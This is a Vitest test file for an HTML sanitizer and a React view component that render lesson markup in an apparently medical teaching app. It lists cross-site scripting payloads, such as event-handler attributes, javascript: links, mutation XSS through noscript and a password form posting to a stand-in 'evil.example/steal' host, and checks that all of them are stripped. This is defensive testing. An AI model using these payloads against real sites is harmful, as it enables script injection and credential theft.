// @vitest-environment jsdom
import { act } from 'react';
import { createRoot } from 'react-dom/client';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { drawInSlices, HtmlView, sanitizeHtml, SLICED_FROM } from './html_view';

/** What every hostile payload does when it runs: a mark visible in the DOM. */
const MARK = 'document.documentElement.dataset.pwned';
/**
 * Undefined until a payload has run; afterwards the value the payload wrote, such as "img" or
 * "svg", which points to the case that got through.
 */
const pwned = () => document.documentElement.dataset.pwned;

// Tells React that this environment supports `act`; without it React logs a warning for updates
// made under `act`.
(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;

/** Parses cleaned markup into a detached tree for inspection. */
function clean(html: string): HTMLElement {
  const box = document.createElement('div');
  // Setting `innerHTML` parses the cleaned string a second time, as a page would. Markup that
  // turns into something else on that second parse, which the noscript case tries, therefore shows
  // up in the tree the tests inspect.
  box.innerHTML = sanitizeHtml(html);
  return box;
}

/** Every attribute of every element, as name=value. */
function attributes(root: Element): string[] {
  // Covers descendants only, not `root` itself, and does not reach into the content of a
  // `template`, which the DOM keeps in a separate fragment.
  return [...root.querySelectorAll('*')].flatMap((el) =>
    [...el.attributes].map((a) => `${a.name}=${a.value}`),
  );
}

/**
 * `gone` lists selectors that must match nothing in the result. It names `a[href]` rather than `a`
 * where the element may stay and only its address has to go, and it is empty where the general
 * attribute and markup checks alone decide. A new case needs an entry here only if those checks
 * would miss it.
 */
const hostile: { name: string; html: string; gone: string[] }[] = [
  { name: 'script element', html: `<script>${MARK}='script'</script>`, gone: ['script'] },
  {
    name: 'script hidden in a template',
    html: `<template><script>${MARK}='t'</script></template>`,
    gone: ['script', 'template'],
  },
  { name: 'img onerror', html: `<img src="x" onerror="${MARK}='img'">`, gone: [] },
  { name: 'body onload', html: `<body onload="${MARK}='body'"><p>x</p></body>`, gone: [] },
  { name: 'div onclick', html: `<div onclick="${MARK}='click'">tap</div>`, gone: [] },
  {
    name: 'javascript: link',
    html: `<a href="javascript:${MARK}='link'">go</a>`,
    gone: ['a[href]'],
  },
  {
    name: 'javascript: link in mixed case with spaces and a tab entity',
    html: `<a href="  JaVa&#x09;ScRiPt:${MARK}='link'">go</a>`,
    gone: ['a[href]'],
  },
  { name: 'vbscript: link', html: `<a href="vbscript:msgbox(1)">go</a>`, gone: ['a[href]'] },
  {
    name: 'data: URL in href',
    html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>`,
    gone: ['a[href]'],
  },
  {
    name: 'image-map area with a script or app-relative address',
    html: `<map name="m"><area href="javascript:${MARK}='area'"><area href="/home-screen"></map>`,
    gone: ['area[href]'],
  },
  {
    name: 'relative link (would open the app inside itself)',
    html: `<a href="/home-screen">home</a>`,
    gone: ['a[href]'],
  },
  {
    name: 'iframe',
    html: `<iframe src="https://example.com" srcdoc="<script>${MARK}='f'</script>"></iframe>`,
    gone: ['iframe'],
  },
  {
    name: 'frameset',
    html: `<frameset><frame src="https://example.com"></frameset>`,
    gone: ['frame'],
  },
  {
    name: 'form with fields',
    html: `<form action="https://evil.example/steal"><input name="password"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">Send</button></form>`,
    gone: ['form', 'input', 'textarea', 'select', 'option', 'button'],
  },
  {
    name: 'svg onload',
    html: `<svg onload="${MARK}='svg'"><circle r="5"></circle></svg>`,
    gone: ['svg', 'circle'],
  },
  {
    name: 'svg script with xlink href',
    html: `<svg><a xlink:href="javascript:${MARK}='1'"><text>x</text></a><script>${MARK}='s'</script></svg>`,
    gone: ['svg', 'script'],
  },
  {
    name: 'MathML with a javascript: link',
    html: `<math><mi xlink:href="javascript:${MARK}='1'">x</mi></math>`,
    gone: ['math', 'mi'],
  },
  {
    name: 'style element with expression',
    html: `<style>p { width: expression(${MARK}='css'); background: url(javascript:alert(1)) }</style><p>x</p>`,
    gone: ['style'],
  },
  {
    name: 'style attribute with expression',
    html: `<div style="width: expression(${MARK}='css')">x</div>`,
    gone: ['[style]'],
  },
  {
    name: 'style attribute with a javascript: url',
    html: `<p style="background-image: url(javascript:${MARK}='css')">x</p>`,
    gone: ['[style]'],
  },
  { name: 'object', html: `<object data="https://evil.example/x.swf"></object>`, gone: ['object'] },
  { name: 'embed', html: `<embed src="https://evil.example/x.swf">`, gone: ['embed'] },
  {
    name: 'meta refresh, base and link',
    html: `<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">`,
    gone: ['meta', 'base', 'link'],
  },
  {
    // The page views mark their own boxes with data attributes that tests and styles read.
    name: 'data attributes',
    html: `<p data-page="3" data-state="rest">x</p>`,
    gone: ['[data-page]', '[data-state]'],
  },
  {
    name: 'mutation through noscript',
    html: `<noscript><p title="</noscript><img src=x onerror=${MARK}='mx'>"></noscript>`,
    gone: [],
  },
];

describe('sanitizeHtml removes what could run or escape the page', () => {
  it.each(hostile)('$name', ({ html, gone }) => {
    const out = clean(html);
    // The selector is passed as the message too, so a failure says which entry of `gone` was still
    // found.
    for (const selector of gone) expect(out.querySelector(selector), selector).toBeNull();
    for (const attribute of attributes(out)) {
      // Each string starts with the attribute's name, so the anchor matches handlers: "onclick=…"
      // is caught, while "content=…" is not.
      expect(attribute).not.toMatch(/^on/i);
      // `data:` is refused only at the start of an `href`; the other patterns are refused anywhere
      // in a name or value. The values are already decoded, so in the tab entity case a surviving
      // address would read "JaVa", a tab, then "ScRiPt:", which this pattern does not match; there
      // the `a[href]` selector is what catches it.
      expect(attribute).not.toMatch(/javascript:|vbscript:|expression\(|^href=data:/i);
    }
    // Works on the serialised markup, which includes the content of a `template` that the
    // attribute walk cannot see. It also matches plain text, so a new case must not have a word
    // such as "onclick" in text that is meant to stay.
    expect(out.innerHTML).not.toMatch(/<script|onerror|onload|onclick/i);
  });

  // Declarations are judged one by one: here two of three survive. In the hostile cases above the
  // refused declaration is the only one, and there the whole attribute has to disappear.
  it('keeps the harmless declarations of a style attribute', () => {
    const out = clean(
      `<p style="color: red; font-weight: bold; background-image: url(javascript:alert(1))">x</p>`,
    );
    const p = out.querySelector('p');
    expect(p?.style.color).toBe('red');
    expect(p?.style.fontWeight).toBe('bold');
    expect(p?.style.backgroundImage).toBe('');
  });
});

describe('sanitizeHtml keeps teaching content', () => {
  // Shared by the two tests that follow. It has no `target` or `rel` of its own, so finding them
  // on its links later shows that the sanitizer added them.
  const lesson = `
    <h1>Chest X-ray</h1><h2>Lines</h2><h3>Tubes</h3><h4>a</h4><h5>b</h5><h6>c</h6>
    <p>The <strong>trachea</strong> is <em>central</em>, <b>bold</b>, <i>italic</i>, <u>under</u>,
       <sup>1</sup><sub>2</sub><br><code>CTR &lt; 0.5</code></p>
    <ul><li>Airway</li><li>Breathing</li></ul>
    <ol start="3"><li>Circulation</li></ol>
    <blockquote>Look at the film.</blockquote>
    <table><thead><tr><th colspan="2">Finding</th></tr></thead>
      <tbody><tr><td>Kerley B</td><td>Oedema</td></tr></tbody></table>
    <img src="https://cdn.example/ct.png" alt="CT">
    <p><a href="https://radiopaedia.org/">web</a> <a href="http://example.com/a">plain</a>
       <a href="mailto:tutor@example.com">mail</a> <a href="tel:+441234">call</a></p>`;

  it('keeps headings, lists, emphasis, tables and images', () => {
    const out = clean(lesson);
    for (const tag of ['h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'strong', 'em', 'b', 'i', 'u']) {
      expect(out.querySelector(tag), tag).not.toBeNull();
    }
    // The child selector checks the nesting as well as the text, and it leaves out "Circulation",
    // which belongs to the ordered list.
    expect([...out.querySelectorAll('ul > li')].map((li) => li.textContent)).toEqual([
      'Airway',
      'Breathing',
    ]);
    // Without `start` the list would begin at 1 instead of 3, and without `colspan` the heading
    // would cover one of the two columns: both attributes carry meaning, not just looks.
    expect(out.querySelector('ol')?.getAttribute('start')).toBe('3');
    expect(out.querySelector('th')?.getAttribute('colspan')).toBe('2');
    expect([...out.querySelectorAll('td')].map((td) => td.textContent)).toEqual([
      'Kerley B',
      'Oedema',
    ]);
    expect(out.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/ct.png');
    // The source has `&lt;`, which reads back as "<" when it is escaped exactly once. Escaping it
    // twice would give "CTR &lt; 0.5" here.
    expect(out.querySelector('code')?.textContent).toBe('CTR < 0.5');
    expect(out.textContent).toContain('Look at the film.');
  });

  it('keeps web, mail and phone links and makes each open outside the app', () => {
    const links = [...clean(lesson).querySelectorAll('a')];
    // Read with `getAttribute`, which gives the address as written; the `href` property would give
    // the resolved and normalised one.
    expect(links.map((a) => a.getAttribute('href'))).toEqual([
      'https://radiopaedia.org/',
      'http://example.com/a',
      'mailto:tutor@example.com',
      'tel:+441234',
    ]);
    // The mail and phone links are held to the same two attributes as the web links.
    for (const a of links) {
      expect(a.getAttribute('target')).toBe('_blank');
      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });

  it('makes an image-map area open outside the app, like a link', () => {
    const out = clean(
      `<map name="m"><area shape="rect" coords="0,0,50,50" href="https://radiopaedia.org/"></map>` +
        `<img usemap="#m" src="https://cdn.example/ct.png" alt="CT">`,
    );
    // The counterpart of the hostile area case: a full web address stays, while a script or
    // app-relative one loses its `href`.
    const area = out.querySelector('area');
    expect(area?.getAttribute('href')).toBe('https://radiopaedia.org/');
    expect([area?.getAttribute('target'), area?.getAttribute('rel')]).toEqual([
      '_blank',
      'noopener noreferrer',
    ]);
  });

  it('leaves the text of a refused link in place', () => {
    const out = clean(`<p>See <a href="javascript:alert(1)" target="_top">this</a>.</p>`);
    expect(out.textContent).toBe('See this.');
    // Also requires the `a` element to stay: were it removed, the optional chain would give
    // `undefined`, which is not `false`. The author's "_top" has to go, and a link without an
    // address gets no new target either.
    expect(out.querySelector('a')?.hasAttribute('target')).toBe(false);
  });
});

describe('sanitizeHtml cleans each markup once', () => {
  it('parses a markup again only when it has not been cleaned lately', () => {
    const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
    try {
      const page = (n: number) => `<p>Page ${n}</p><script>${MARK}='kept ${n}'</script>`;
      const first = sanitizeHtml(page(1));
      const parsed = parse.mock.calls.length;
      expect(parsed).toBeGreaterThan(0);
      // Drawn again (a neighbour shown, a page drawn anew): the same result, nothing parsed.
      expect(sanitizeHtml(page(1))).toBe(first);
      expect(parse.mock.calls.length).toBe(parsed);
      expect(first).toBe('<p>Page 1</p>');
      // Another markup is cleaned in its own right; so is one pushed out by many others.
      expect(sanitizeHtml(page(2))).toBe('<p>Page 2</p>');
      expect(parse.mock.calls.length).toBeGreaterThan(parsed);
      for (let n = 3; n < 200; n++) sanitizeHtml(page(n));
      const before = parse.mock.calls.length;
      expect(sanitizeHtml(page(1))).toBe(first);
      expect(parse.mock.calls.length).toBeGreaterThan(before);
    } finally {
      parse.mockRestore();
    }
  });
});

describe('HtmlView', () => {
  // Kept outside the tests so that the cleanup can remove the host even when a test fails halfway.
  let host: HTMLDivElement | undefined;
  afterEach(() => {
    host?.remove();
    // The mark sits on the document element, outside the host, so removing the host does not clear
    // it; left behind, it would fail a later check that nothing ran.
    delete document.documentElement.dataset.pwned;
  });

  it('renders the cleaned markup in the base style, and no handler runs when provoked', async () => {
    host = document.body.appendChild(document.createElement('div'));
    const root = createRoot(host);
    const base = { fontSize: 12, fontWeight: 100 };
    // Waits until React has rendered and run its effects, so the queries below see the finished
    // page.
    await act(async () => {
      root.render(
        <>
          {hostile.map((c) => (
            <HtmlView key={c.name} html={`<h2>Safe</h2>${c.html}`} textStyle={base} />
          ))}
        </>,
      );
    });
    const views = [...host.querySelectorAll<HTMLElement>('.html-view')];
    // Guards the loop: with no views found, it would run zero times and the test would pass
    // without checking anything.
    expect(views).toHaveLength(hostile.length);
    for (const view of views) {
      // React turns the number 12 into "12px" but leaves `fontWeight` without a unit, hence "100"
      // below.
      expect(view.style.fontSize).toBe('12px');
      expect(view.style.fontWeight).toBe('100');
      // The heading stands before every payload, so losing it would mean that cleaning threw away
      // good content along with the bad.
      expect(view.querySelector('h2')?.textContent).toBe('Safe');
      // jsdom runs inline handlers: fire everything a hostile page would wait for.
      for (const el of view.querySelectorAll('*')) {
        for (const type of ['error', 'load', 'click', 'mouseover', 'focus']) {
          // Made to bubble, even for types such as `focus` that normally do not, so a handler left
          // on an enclosing element would run as well.
          el.dispatchEvent(new Event(type, { bubbles: true }));
        }
      }
    }
    // One check covers all cases because they share this document; it comes after the last event
    // and before the unmount.
    expect(pwned()).toBeUndefined();
    await act(async () => root.unmount());
  });

  it('a handler that survived would have run here (the check above can fail)', () => {
    host = document.body.appendChild(document.createElement('div'));
    // Bypasses `sanitizeHtml` on purpose. The image has no `src`, so it starts no load of its own,
    // and the event fired below is what triggers the handler.
    host.innerHTML = `<img onerror="${MARK}='img'">`;
    host.querySelector('img')?.dispatchEvent(new Event('error'));
    expect(pwned()).toBe('img');
  });
});

describe('long markup, drawn in slices', () => {
  /** `html` after a filler that makes it long enough to be drawn in slices. */
  const long = (html: string, filler = '<p>Filler paragraph of a long page.</p>') =>
    filler.repeat(Math.ceil(SLICED_FROM / filler.length)) + html;
  let host: HTMLDivElement | undefined;
  afterEach(() => {
    host?.remove();
    delete document.documentElement.dataset.pwned;
  });
  const drawn = (root: HTMLElement, html: string) =>
    vi.waitFor(() => expect(root.innerHTML).toBe(sanitizeHtml(html)), { timeout: 5000 });

  it.each(hostile.map((c) => [c.name, c.html] as const))(
    'ends with what the whole markup cleans to: %s',
    async (_name, payload) => {
      host = document.body.appendChild(document.createElement('div'));
      // The payload at the start, in the first slice, and at the end, in the last.
      const html = long(payload) + payload;
      drawInSlices(host, html).drawRest();
      await drawn(host, html);
      for (const el of host.querySelectorAll('*')) {
        for (const type of ['error', 'load', 'click', 'mouseover', 'focus']) {
          el.dispatchEvent(new Event(type, { bubbles: true }));
        }
      }
      expect(pwned()).toBeUndefined();
    },
  );

  it('draws the start at once, the rest in later tasks when asked, and stops when cancelled', async () => {
    host = document.body.appendChild(document.createElement('div'));
    // Each paragraph costs enough that one slice cannot hold them all.
    const paragraph = `<p>${'<em>word</em> '.repeat(40)}</p>`;
    const html = long('<p id="end">The end</p>', paragraph).repeat(4);
    const total = new DOMParser().parseFromString(html, 'text/html').body.childNodes.length;
    const drawing = drawInSlices(host, html);
    const first = host.childNodes.length;
    expect(first).toBeGreaterThan(0);
    expect(first).toBeLessThan(total);
    // Out of view, the start alone.
    await new Promise((done) => setTimeout(done, 50));
    expect(host.childNodes.length).toBe(first);
    drawing.drawRest();
    drawing.cancel();
    await new Promise((done) => setTimeout(done, 50));
    expect(host.childNodes.length).toBe(first);
    // Drawn again, in full; and a third time from the kept cleaned nodes, parsing nothing.
    drawInSlices(host, html).drawRest();
    await drawn(host, html);
    await new Promise((done) => setTimeout(done, 20));
    const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
    try {
      drawInSlices(host, html).drawRest();
      await drawn(host, html);
      expect(parse).not.toHaveBeenCalled();
    } finally {
      parse.mockRestore();
    }
  });

  it('is how HtmlView draws long markup, and short markup is drawn whole', async () => {
    host = document.body.appendChild(document.createElement('div'));
    const root = createRoot(host);
    const html = long(
      '<p>Last</p><script>window.x = 1</script>',
      `<p>${'<em>w</em> '.repeat(40)}</p>`,
    );
    await act(async () => root.render(<HtmlView html={html} inView={false} />));
    const view = host.querySelector<HTMLElement>('.html-view')!;
    const start = view.childNodes.length;
    expect(start).toBeGreaterThan(0);
    expect(view.querySelector('p:last-of-type')?.textContent).not.toBe('Last');
    await act(async () => new Promise((done) => setTimeout(done, 50)));
    expect(view.childNodes.length).toBe(start);
    // In view, the rest follows.
    await act(async () => root.render(<HtmlView html={html} />));
    await drawn(view, html);
    await act(async () => root.render(<HtmlView html="<p>Short</p>" />));
    expect(host.querySelector('.html-view')!.innerHTML).toBe('<p>Short</p>');
    await act(async () => root.unmount());
  });
});
